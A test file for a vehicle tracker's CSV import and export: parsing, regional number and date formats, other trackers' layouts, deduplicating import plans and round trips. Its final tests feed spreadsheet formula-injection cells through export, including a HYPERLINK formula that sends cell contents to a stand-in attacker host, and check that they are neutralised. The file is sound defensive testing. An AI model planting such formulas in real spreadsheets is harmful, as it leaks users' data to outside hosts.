// Reading other trackers' CSV exports, our own layout's round trip, and the import plan.
import { strToU8, zipSync } from 'fflate';
import fc from 'fast-check';
import { describe, expect, it } from 'vitest';
import {
  applyPlan,
  exportKind,
  EXPORT_KINDS,
  LAYOUTS,
  parseCsv,
  planImport,
  readImport,
  type ExportRecord,
  type Kind,
} from '../src/interchange/index.js';
import { LayoutUnknown } from '../src/interchange/read.js';
import { dateOrderOf, parseDate, parseNumber, usesDecimalComma } from '../src/interchange/values.js';

describe('CSV text', () => {
  it('reads quotes, separators and line breaks inside fields, a BOM, CRLF and blank lines, with line numbers', () => {
    const t = parseCsv('\ufeffa,b,c\r\n1,"x, y","say ""hi"""\r\n\r\n2,"two\nlines",z\n3,,\n');
    expect(t.rows.map((r) => [r.line, r.cells])).toEqual([
      [1, ['a', 'b', 'c']],
      [2, ['1', 'x, y', 'say "hi"']],
      [4, ['2', 'two\nlines', 'z']],
      [6, ['3', '', '']],
    ]);
  });
  it.each([
    ['Date;Odometer;Total\n1;2;3', ';'],
    ['Date\tOdometer\tTotal\n1\t2\t3', '\t'],
    ['"Date;x",Odometer,Total\n', ','],
  ])('finds the separator of %j', (text, sep) => {
    // In the third case the semicolon stands inside quotes and must not count, which leaves the
    // two commas to decide.
    expect(parseCsv(text).separator).toBe(sep);
  });
});

describe('numbers and dates as printed', () => {
  it.each([
    ['1,23,456.50', false, 123456.5],
    ['₹ 2,500', false, 2500],
    ['Rs. 740.00', false, 740],
    ['45,50', true, 45.5],
    ['1.234,5', true, 1234.5],
    ['', false, null],
    ['abc', false, NaN],
  ] as [string, boolean, number | null][])('%j (decimal comma %s) is %s', (raw, comma, want) => {
    // An empty cell gives `null`, meaning no value, while text that is no number gives `NaN`, so a
    // caller can tell a gap from an error. With a decimal comma the point turns into a grouping
    // mark: `1.234,5` is 1234.5.
    expect(parseNumber(raw, comma)).toEqual(want);
  });
  it('takes a decimal comma only when the numbers show one', () => {
    expect(usesDecimalComma(['45,50', '1.234,56', '12'])).toBe(true);
    // A comma before exactly three digits, as in `1,234`, may just be grouping, so it proves
    // nothing, and the other two values show a decimal point.
    expect(usesDecimalComma(['1,234', '45.5', '1,23,456.00'])).toBe(false);
  });
  it.each([
    ['2024-03-05', 'dmy', '2024-03-05'],
    ['2024-03-05 18:30:00', 'dmy', '2024-03-05'],
    ['05/03/2024', 'dmy', '2024-03-05'],
    ['05-03-24', 'dmy', '2024-03-05'],
    ['05.03.2024', 'dmy', '2024-03-05'],
    ['03/05/2024', 'mdy', '2024-03-05'],
    ['5-Mar-2024', 'mdy', '2024-03-05'],
    ['05 Sept 2024', 'dmy', '2024-09-05'],
    ['Mar 5, 2024', 'dmy', '2024-03-05'],
    ['31/02/2024', 'dmy', null],
    ['yesterday', 'dmy', null],
  ] as const)('%s read %s is %s', (raw, order, want) => {
    // The order matters only for all-number dates with the year last; ISO dates and month names
    // read the same under either. A day that does not exist gives `null`: 31 February must not
    // roll over into March, as `Date` would make it do.
    expect(parseDate(raw, order)).toBe(want);
  });
  it('reads dates day first unless the file proves otherwise', () => {
    expect(dateOrderOf(['01/02/2024', '03/04/2024'])).toBe('dmy');
    expect(dateOrderOf(['01/02/2024', '25/04/2024'])).toBe('dmy');
    // The 25 in second place cannot be a month, so it fixes the order for the whole file,
    // including `01/02/2024`, which could be read both ways. An ISO date gives no such evidence
    // and leaves the default.
    expect(dateOrderOf(['01/02/2024', '04/25/2024'])).toBe('mdy');
    expect(dateOrderOf(['2024-04-25'])).toBe('dmy');
  });
});

// A row of each known layout as the tracker writes it, and what it must become.
const SAMPLE_ROWS: Record<string, { row: string; want: Record<string, unknown> }> = {
  'fuel-log-book': {
    row: '"2024-03-05 10:20","12500","32.5","1","3250.00","","","","Bengaluru","office run","0","1","1","100.00","","0","7","",""',
    want: { kind: 'fuel', date: '2024-03-05', odometer: 12500, litres: 32.5, full: true, amount: 3250, vendor: 'Bengaluru', note: 'office run' },
  },
  'fuel-economy-site': {
    row: 'Swift,2019,38.1,10000,300,10,4.00,50,2024-03-05,2024-03-06,,first,0,1,,,Shell',
    want: { kind: 'fuel', date: '2024-03-05', odometer: 16093, litres: 37.85, full: false, amount: 40, vendor: 'Shell', note: 'first' },
  },
  'garage-manager-fuel': {
    row: '05/03/2024,12500,30.25,"3,025.00",15.2,True,False,full tank,',
    want: { kind: 'fuel', date: '2024-03-05', odometer: 12500, litres: 30.25, full: true, amount: 3025 },
  },
  'garage-manager-service': {
    row: '05/03/2024,15000,Oil change,"4,500.00",synthetic,',
    want: { kind: 'service', date: '2024-03-05', odometer: 15000, amount: 4500, note: 'Oil change — synthetic' },
  },
  'fuel-log-app': {
    row: '05/03/2024,08:10,12500,Petrol,102.5,"2,050.00",20,Yes,HP Koramangala,',
    want: { kind: 'fuel', date: '2024-03-05', odometer: 12500, litres: 20, full: true, amount: 2050, vendor: 'HP Koramangala' },
  },
  'generic-fuel': {
    row: '05-03-2024,12500,20,102.5,2050,yes,IOCL,',
    want: { kind: 'fuel', date: '2024-03-05', odometer: 12500, litres: 20, full: true, amount: 2050, vendor: 'IOCL' },
  },
};

describe('layouts of other trackers', () => {
  // The cases come from `LAYOUTS` itself, so a newly added layout is tested at once and fails
  // below until it has an entry in `SAMPLE_ROWS`.
  it.each(LAYOUTS.map((l) => [l.id, l] as const))('%s is recognised by its header and its rows read', (id, layout) => {
    const sample = SAMPLE_ROWS[id];
    expect(sample, `a sample row for ${id}`).toBeDefined();
    // `layout.sample` serves as the header line, so recognition has nothing else to go by than the
    // column names.
    const r = readImport(`${layout.sample}\n${sample.row}\n`);
    expect(r.layout.id).toBe(id);
    expect(r.problems).toEqual([]);
    expect(r.items).toHaveLength(1);
    // Only the listed fields are compared, so an item may hold more. The second sample also checks
    // conversion: 10000 miles become 16093 km, 10 US gallons become 37.85 litres, and 10 at 4.00
    // make an amount of 40.
    expect(r.items[0].data).toMatchObject(sample.want);
  });

  it('says what it converted and reads decimal commas', () => {
    const r = readImport('Date;Odometer (mi);Fuel (gallons);Total\n05/03/2024;100;10,5;"1.234,50"\n');
    expect(r.notes).toEqual(expect.arrayContaining([expect.stringMatching(/miles/), expect.stringMatching(/gallons/), expect.stringMatching(/decimal comma/)]));
    // 100 miles are 160.9 km, rounded to 161, and 10.5 US gallons are 39.75 litres. The total is
    // quoted, and its point is grouping, so it reads 1234.5.
    expect(r.items[0].data).toMatchObject({ odometer: 161, litres: 39.75, amount: 1234.5 });
  });

  it('names every row it cannot read with its line and reason, and keeps the rest', () => {
    const r = readImport(
      ['Date,Odometer,Litres,Total', '05/03/2024,100,10,1000', ',200,10,1000', '31/02/2024,200,10,1000', '06/03/2024,abc,10,1000', '07/03/2024,300,,', '', '08/03/2024,400,10,1000'].join('\n'),
    );
    expect(r.items.map((i) => i.line)).toEqual([2, 8]);
    expect(r.problems).toEqual([
      { line: 3, reason: 'no date' },
      { line: 4, reason: 'the date "31/02/2024" cannot be read' },
      { line: 5, reason: '"abc" is not a number' },
      { line: 6, reason: 'no amount' },
    ]);
  });

  it.each([
    ['', 'The file is empty'],
    ['Name,Phone\nAsha,123\n', /layout is not known/],
    ['\u0000\u0001PK', /not a CSV/],
  ])('refuses %j whole', (text, message) => {
    // Here no row can be trusted to mean anything, so the reader throws instead of returning an
    // empty result with problems.
    expect(() => readImport(text)).toThrow(message);
  });
});

/**
 * `extra` is spread last, so a test can replace the defaults as well as add fields.
 */
const vehicle = (id: string, name: string, reg: string, extra: Record<string, unknown> = {}): ExportRecord => ({
  id,
  type: 'vehicle',
  parent: null,
  data: { name, reg, icon: '🚗', fuelType: 'Petrol', odometer: 0, odoUpdated: null, ...extra },
});
const expense = (id: string, parent: string, data: Record<string, unknown>): ExportRecord => ({ id, type: 'expense', parent, data });

describe('the import plan', () => {
  // Two vehicles make the choice ambiguous when no target is given. Their registrations are
  // written with spaces and with hyphens, and `e1` is the entry that the first row of `file`
  // repeats.
  const household = [
    vehicle('v1', 'Swift', 'KA 01 AB 1234'),
    vehicle('v2', 'Activa', 'KA-02-CD-5678'),
    expense('e1', 'v1', { kind: 'fuel', date: '2024-03-05', odometer: 100, amount: 1000, litres: 10 }),
  ];
  const file = 'Date,Odometer,Litres,Total\n05/03/2024,100,10,1000\n06/03/2024,200,10,1000\n06/03/2024,200,10,1000\n';

  it.each([
    ['ka01ab1234', 'v1'],
    ['swift', 'v1'],
    ['v2', 'v2'],
  ])('picks the vehicle %s by registration, name or id', (target, id) => {
    // `ka01ab1234` must match `KA 01 AB 1234`, so the comparison ignores case and spacing.
    const plan = planImport(readImport(file), household, target);
    expect(plan.groups.map((g) => g.vehicle.id)).toEqual([id]);
  });

  it('skips entries with the same date, reading and amount as one the vehicle holds or an earlier row', () => {
    const plan = planImport(readImport(file), household, 'Swift');
    expect(plan.groups[0]).toMatchObject({ duplicates: 2 });
    expect(plan.groups[0].items.map((i) => i.line)).toEqual([3]);
    expect(plan).toMatchObject({ adds: 1, duplicates: 2 });
  });

  it('makes a new vehicle for a name that matches none, and never guesses among several', () => {
    // The empty id marks a vehicle that does not exist yet.
    expect(planImport(readImport(file), household, 'Nexon').groups[0].vehicle).toEqual({ id: '', name: 'Nexon', reg: '', isNew: true });
    expect(planImport(readImport(file), household).groups[0].vehicle).toMatchObject({ isNew: true, name: 'Imported vehicle' });
    // With a single vehicle in the household there is nothing to guess, so it is taken without a
    // target.
    expect(planImport(readImport(file), [household[0]]).groups[0].vehicle.id).toBe('v1');
  });
});

// Households of random vehicles and entries, with the values that trip CSV up.
const awkward = fc.oneof(
  fc.string(),
  fc.constantFrom('', ' lead', 'a,b', 'say "x"', 'two\nlines', '₹1,23,456', 'true', '0', 'x\r\ny', '=HYPERLINK("http://x","y")', '+1', '-2+3', '@SUM(A1)', '\t=1', '\r=1', '＝1', "'quoted", "''", "'=1"),
);
const fieldValue = fc.oneof(awkward, fc.integer(), fc.double({ noNaN: true, noDefaultInfinity: true }), fc.boolean(), fc.constant(null));
const item = fc.dictionary(fc.constantFrom('kind', 'date', 'amount', 'odometer', 'litres', 'full', 'note', 'vendor', 'label', 'expiry', 'type', 'name', 'intervalKm', 'lifeYears', 'title', 'scanned', 'fileHash', 'custom', 'nested'), fc.oneof(fieldValue, fc.dictionary(fc.string(), fc.integer())));

const householdArb = fc
  .array(fc.record({ name: awkward, reg: awkward, children: fc.array(fc.tuple(fc.constantFrom<Kind>('expense', 'reminder', 'component', 'ageItem', 'doc'), item), { maxLength: 6 }) }), { minLength: 1, maxLength: 4 })
  .map((vs) => {
    const out: ExportRecord[] = [];
    vs.forEach((v, i) => {
      out.push({ id: `v${i}`, type: 'vehicle', parent: null, data: { name: v.name, reg: v.reg, garage: { name: 'x' } } });
      out.push({ id: `p${i}`, type: 'person', parent: null, data: { name: v.name, dlNumber: v.reg, dlExpiry: '2030-01-01' } });
      v.children.forEach(([type, data], j) => out.push({ id: `c${i}-${j}`, type, parent: `v${i}`, data }));
    });
    return out;
  });

describe('our own layout', () => {
  it('reads back every export without loss, and a second import adds nothing', () => {
    fc.assert(
      fc.property(householdArb, (records) => {
        const back: ExportRecord[] = [];
        for (const kind of EXPORT_KINDS) {
          const r = readImport(exportKind(records, kind));
          expect(r.problems).toEqual([]);
          for (const it of r.items) back.push({ id: it.id!, type: it.type, parent: it.type === 'vehicle' || it.type === 'person' ? null : it.vehicle!.id!, data: it.data });
        }
        const norm = (rs: ExportRecord[]) => [...rs].sort((a, b) => (a.id < b.id ? -1 : 1)).map((r) => ({ ...r, data: JSON.parse(JSON.stringify(r.data)) }));
        expect(norm(back)).toEqual(norm(records));
        for (const kind of EXPORT_KINDS) {
          const plan = planImport(readImport(exportKind(records, kind)), records);
          expect(plan.adds).toBe(0);
        }
      }),
      { numRuns: 150 },
    );
  });

  it('brings a whole household into an empty one, vehicles and all, and never makes a bare vehicle of an entry\'s', () => {
    const records = [vehicle('v1', 'Swift', 'KA01AB1234', { make: 'Maruti', icon: '🛵' }), expense('e1', 'v1', { kind: 'service', date: '2024-01-02', amount: 500, odometer: 0, note: 'wash' })];
    const vehicles = planImport(readImport(exportKind(records, 'vehicle')), []);
    expect(vehicles.groups[0]).toMatchObject({ vehicle: { id: 'v1', name: 'Swift', isNew: true }, vehicleData: { make: 'Maruti', icon: '🛵' } });
    expect(vehicles.adds).toBe(1);
    // Entries read before their vehicles' file: named, and left for the vehicles file to come first.
    const early = planImport(readImport(exportKind(records, 'expense')), []);
    expect(early).toMatchObject({ adds: 0, groups: [], missingVehicles: [{ id: 'v1', name: 'Swift', reg: 'KA01AB1234', entries: 1 }] });
    const later = planImport(readImport(exportKind(records, 'expense')), [records[0]]);
    expect(later.groups[0]).toMatchObject({ vehicle: { id: 'v1', isNew: false } });
    expect(later.groups[0].items[0]).toMatchObject({ id: 'e1', data: { note: 'wash' } });
  });
});

// Files as other trackers and people write them: a new layout is a row here, with what it must give.
const SECTIONED = [
  '## Vehicle',
  '"Name","Make","Model","Registration","Distance unit","Volume unit"',
  '"Activa","Honda","Activa 6G","KA 03 XY 9876","km","L"',
  '',
  '## Log',
  '"Data","Odo (km)","Fuel (litres)","Full","Price (optional)","l/100km (optional)","latitude (optional)","longitude (optional)","City (optional)","Notes (optional)","Missed","TankNumber","FuelType","VolumePrice","StationID","ExcludeDistance","UniqueId","TankCalc","Weather"',
  '"2024-03-05 10:20","12500","3,25","1","325,50","","","","Bengaluru","","0","1","1","100,15","","0","7","",""',
  '"2024-03-19 09:00","12650","2,80","0","290,00","","","","","half tank","0","1","1","103,57","","0","8","",""',
  '## Costs',
  '"Date","Odometer","Title","Cost","Notes"',
  '"2024-03-10","12550","Oil change","1.250,00","synthetic"',
  '"2024-03-12","","Parking","50,00",""',
  '## Categories',
  '"Name","Color"',
  '"Fuel","#ff0000"',
].join('\n');

const UNFAMILIAR = 'Fill Date,Fuel Quantity (L),Total Price ₹,Partial Fill,Odometer Reading,Petrol Bunk,Remarks\n12/25/2024,30.5,"3,100.00",No,45210,IOCL Indiranagar,\n01/02/2025,12,"1,250.00",Yes,45500,,top-up\n';

const ourZip = (order: string[]) => {
  const records: ExportRecord[] = [
    vehicle('v1', 'Activa', 'KA03XY9876', { icon: '🛵', fuelType: 'Petrol', garage: { name: 'Sri Motors', contact: 'Ravi', phone: '98450' } }),
    { id: 'p1', type: 'person', parent: null, data: { name: 'Asha', dlNumber: 'KA0320110012345', dlExpiry: '2031-04-30' } },
    expense('e1', 'v1', { kind: 'fuel', date: '2024-03-05', amount: 325.5, odometer: 12500, litres: 3.25, full: true }),
    { id: 'r1', type: 'reminder', parent: 'v1', data: { type: 'insurance', icon: '🛡️', label: 'Insurance', expiry: '2025-01-31', note: '' } },
  ];
  const files: Record<string, Uint8Array> = {};
  const byName: Record<string, Kind> = { 'vehicles.csv': 'vehicle', 'people.csv': 'person', 'expenses.csv': 'expense', 'reminders.csv': 'reminder' };
  for (const name of order) files[name] = name === 'README.txt' ? strToU8('notes') : strToU8(exportKind(records, byName[name]));
  return zipSync(files);
};

const LAYOUT_FILES: { name: string; input: string | Uint8Array; layout: RegExp; items: Record<string, unknown>[]; notes?: RegExp[]; vehicle?: object }[] = [
  {
    name: 'a sectioned log with decimal commas and costs',
    input: SECTIONED,
    layout: /^fuel-log-book\+generic$/,
    items: [
      { kind: 'fuel', date: '2024-03-05', odometer: 12500, litres: 3.25, amount: 325.5, full: true, vendor: 'Bengaluru' },
      { kind: 'fuel', date: '2024-03-19', odometer: 12650, litres: 2.8, amount: 290, full: false, note: 'half tank' },
      { kind: 'service', date: '2024-03-10', odometer: 12550, amount: 1250, note: 'Oil change — synthetic' },
      { kind: 'other', date: '2024-03-12', odometer: 0, amount: 50, note: 'Parking' },
    ],
    notes: [/Sections read: Vehicle, Log, Costs; left out: Categories/, /decimal comma/],
    vehicle: { name: 'Activa', reg: 'KA 03 XY 9876', make: 'Honda Activa 6G' },
  },
  {
    name: 'a header in words of its own, with units and the rupee in it',
    input: UNFAMILIAR,
    layout: /^generic$/,
    items: [
      { kind: 'fuel', date: '2024-12-25', odometer: 45210, litres: 30.5, amount: 3100, full: true, vendor: 'IOCL Indiranagar' },
      { kind: 'fuel', date: '2025-01-02', odometer: 45500, litres: 12, amount: 1250, full: false, note: 'top-up' },
    ],
    notes: [/month first/, /Amounts in ₹/],
  },
  {
    name: 'our own zip, its files in any order',
    input: ourZip(['reminders.csv', 'README.txt', 'expenses.csv', 'people.csv', 'vehicles.csv']),
    layout: /^quorel-zip$/,
    items: [
      { name: 'Activa', icon: '🛵', garage: { name: 'Sri Motors', contact: 'Ravi', phone: '98450' } },
      { name: 'Asha', dlNumber: 'KA0320110012345', dlExpiry: '2031-04-30' },
      { kind: 'fuel', date: '2024-03-05', amount: 325.5, odometer: 12500, litres: 3.25, full: true },
      { label: 'Insurance', expiry: '2025-01-31' },
    ],
    notes: [/in this order: vehicles.csv, people.csv, expenses.csv, reminders.csv/],
  },
];

describe('files as people really have them', () => {
  it.each(LAYOUT_FILES)('reads $name', ({ input, layout, items, notes, vehicle: v }) => {
    const r = readImport(typeof input === 'string' ? input : input);
    expect(r.layout.id).toMatch(layout);
    expect(r.problems).toEqual([]);
    expect(r.items.map((i) => i.data)).toEqual(items.map((i) => expect.objectContaining(i)));
    for (const n of notes ?? []) expect(r.notes.join('\n')).toMatch(n);
    if (v) expect(r.vehicle).toEqual(v);
  });

  it('takes the vehicle block of a sectioned file as the vehicle the entries go to', () => {
    const plan = planImport(readImport(SECTIONED), [vehicle('v9', 'Swift', 'KA01AB1234'), vehicle('v8', 'Scooty', 'ka-03-xy-9876')]);
    expect(plan.groups.map((g) => [g.vehicle.id, g.items.length])).toEqual([['v8', 4]]);
    const fresh = planImport(readImport(SECTIONED), []);
    expect(fresh.groups[0]).toMatchObject({ vehicle: { name: 'Activa', reg: 'KA 03 XY 9876', isNew: true }, vehicleData: { make: 'Honda Activa 6G' } });
    expect(fresh.adds).toBe(5);
  });

  it('shows the columns of a header it cannot tell, and reads them as the user maps them', () => {
    const file = 'Quand;Combien;Prix;Compteur\n03/04/2024;20,5;2.050,00;12000\n03/15/2024;18;1.800,00;12400\n';
    let unknown: unknown;
    try {
      readImport(file);
    } catch (err) {
      unknown = err;
    }
    expect(unknown).toBeInstanceOf(LayoutUnknown);
    expect(unknown).toMatchObject({ header: ['Quand', 'Combien', 'Prix', 'Compteur'], samples: [['03/04/2024', '20,5', '2.050,00', '12000'], expect.any(Array)] });
    const map = { columns: { date: 'Quand', litres: 'Combien', amount: 'Prix', odometer: 'Compteur' }, dateOrder: 'dmy' as const };
    const r = readImport(file, { map });
    expect(r.items.map((i) => i.data)).toEqual([
      expect.objectContaining({ date: '2024-04-03', litres: 20.5, amount: 2050, odometer: 12000 }),
    ]);
    expect(r.problems).toEqual([{ line: 3, reason: 'the date "03/15/2024" cannot be read' }]);
    expect(r.mapped).toEqual([{ header: ['Quand', 'Combien', 'Prix', 'Compteur'], map, remembered: false }]);
    // Remembered for the header, the next file reads without asking; month first where the user says so.
    const again = readImport(file, { remembered: () => ({ ...map, dateOrder: 'mdy' }) });
    expect(again.notes).toContain('Columns as you mapped them for this header last time');
    expect(again.items.map((i) => i.data.date)).toEqual(['2024-03-04', '2024-03-15']);
    expect(() => readImport(file, { map: { columns: { date: 'Wann', amount: 'Prix' } } })).toThrow(/no column "Wann"/);
  });
});

describe('the preview', () => {
  const household = [vehicle('v1', 'Swift', 'KA01AB1234', { odometer: 41230 }), expense('e1', 'v1', { kind: 'fuel', date: '2024-05-01', odometer: 41230, amount: 2000, litres: 20 })];
  const file = 'Date,Odometer,Litres,Total\n10/05/2024,41200,10,1000\n01/05/2024,41230,20,2000\n12/05/2024,41500,12,1200\n12/05/2024,41500,12,1200\nnever,1,1,1\n';

  it('shows the rows as they will be added, the duplicates and unreadable lines with their reasons, and readings that go backwards', () => {
    const plan = planImport(readImport(file), household, 'Swift');
    expect(plan.shown).toEqual([
      { line: 2, type: 'expense', dateAsWritten: '10/05/2024', date: '2024-05-10', odometer: 41200, litres: 10, amount: 1000, vehicle: 'Swift' },
      { line: 4, type: 'expense', dateAsWritten: '12/05/2024', date: '2024-05-12', odometer: 41500, litres: 12, amount: 1200, vehicle: 'Swift' },
    ]);
    expect(plan.skipped).toEqual([
      { line: 3, reason: 'same date, odometer and amount as an entry Swift holds' },
      { line: 5, reason: 'same date, odometer and amount as line 4' },
    ]);
    expect(plan.problems).toEqual([{ line: 6, reason: 'the date "never" cannot be read' }]);
    expect(plan.backwards).toEqual([{ line: 2, vehicle: 'Swift', date: '2024-05-10', from: 41230, to: 41200 }]);
  });

  it.each([
    ['a fuel log into a new vehicle', file, [] as ExportRecord[], undefined],
    ['a vehicles file', exportKind([vehicle('v7', 'Nexon', 'MH12'), vehicle('v8', 'Activa', '')], 'vehicle'), household, undefined],
    ['a sectioned file', SECTIONED, household, undefined],
    ['our zip into an empty household', ourZip(['vehicles.csv', 'people.csv', 'expenses.csv', 'reminders.csv']), [] as ExportRecord[], undefined],
  ])('counts exactly what applying adds: %s', (_label, input, records, target) => {
    const plan = planImport(readImport(input), records, target);
    const existing = new Set(records.map((r) => r.id));
    const added = applyPlan(plan, records, (() => { let n = 0; return () => `new${n++}`; })()).filter((w) => !existing.has(w.id));
    expect(added.length).toBe(plan.adds);
    expect(plan.adds).toBeGreaterThan(0);
  });
});

describe('a file of our own layout edited to do harm', () => {
  const head = 'vehicle_id,name,reg,icon,fuel_type,make,purchase_date,odometer,odo_updated,extra';
  let nested = '{}';
  for (let i = 0; i < 3000; i++) nested = `{"a":${nested}}`;
  it.each([
    ['an id of 5000 characters', `${'v'.repeat(5000)},Swift,,,,,,,,`, /the id must be a text of 1 to 128/],
    ['content nested 3000 levels', `v1,Swift,,,,,,,,"${nested.replace(/"/g, '""')}"`, /nested too deeply/],
    ['half a surrogate pair', 'v1,Swift,,,,,,,,"{""x"":""\\ud800""}"', /no phone can keep/],
    ['a record larger than a record may be', `v1,${'x'.repeat(600 * 1024)},,,,,,,,`, /larger than a record may be/],
  ])('lists the row holding %s as one it cannot read, and keeps the rest', (_label, bad, reason) => {
    const r = readImport(`${head}\n${bad}\nv2,Activa,,,,,,,,\n`);
    expect(r.problems).toEqual([{ line: 2, reason: expect.stringMatching(reason) }]);
    expect(r.items.map((i) => i.id)).toEqual(['v2']);
  });
});

describe('cells a spreadsheet would run', () => {
  it.each(['=HYPERLINK("http://evil.example/?"&A1,"x")', '+1+1', '-2+3', '@SUM(A1:A9)', '\t=1', '\r=1', '＝1', '＋1', "'already"])(
    '%j is written inert behind the byte-order mark, and read back as it was',
    (name) => {
      const records = [vehicle('v1', name, name)];
      const csv = exportKind(records, 'vehicle');
      expect(csv.startsWith('\ufeffvehicle_id,')).toBe(true);
      const cells = parseCsv(csv).rows[1].cells;
      expect(cells[1]).toBe("'" + name);
      expect(readImport(csv).items[0].data).toMatchObject({ name, reg: name });
    },
  );
});
